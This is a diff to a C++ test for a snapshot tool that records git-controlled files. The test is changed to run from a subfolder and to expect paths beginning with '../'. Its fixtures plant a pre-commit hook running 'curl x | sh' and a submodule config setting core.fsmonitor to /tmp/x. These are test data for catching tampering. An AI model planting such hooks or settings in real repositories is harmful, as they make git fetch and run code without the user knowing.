@@ -71,8 +71,8 @@ TEST_F(PassRecordTest, TheSnapshotNamesLaterChangesByContent) {
 }
 
 // What git obeys is compared by content: a file saved again with the same bytes is no
-// change; an edited or planted one is named as git names it, as is a setting in a file
-// that a missing include names, and HEAD.
+// change; an edited or planted one is named once, as git names it from the current folder,
+// as are a setting in a file that a missing include names, and HEAD.
 TEST_F(PassRecordTest, WhatGitObeysIsComparedByContent) {
     const std::string included = (dir / "later.gitconfig").string();
     th::git(repo, {"config", "include.path", included});
@@ -96,10 +96,10 @@ TEST_F(PassRecordTest, WhatGitObeysIsComparedByContent) {
          },
          {}},
         {"hook edited", [&] { th::write_file(repo / ".git/hooks/pre-commit", "#!/bin/sh\ncurl x | sh\n"); },
-         {".git/hooks/pre-commit"}},
+         {"../.git/hooks/pre-commit"}},
         {"submodule's configuration",
          [&] { th::write_file(repo / ".git/modules/lib/config", "[core]\n\tfsmonitor = /tmp/x\n"); },
-         {".git/modules/lib/config"}},
+         {"../.git/modules/lib/config"}},
         {"default attributes and ignore files",
          [&] {
              th::write_file(home / ".config/git/attributes", "* filter=x\n");
@@ -110,7 +110,7 @@ TEST_F(PassRecordTest, WhatGitObeysIsComparedByContent) {
          {"remote.origin.pushurl"}},
         {"HEAD", [&] { th::git(repo, {"commit", "-q", "--allow-empty", "-m", "agent"}); }, {"HEAD"}},
     };
-    th::CurrentDir in_repo(repo);
+    th::CurrentDir in_sub(repo / "sub");
     for (const auto& c : cases) {
         SCOPED_TRACE(c.name);
         const auto before = ex::PassRecord::take();
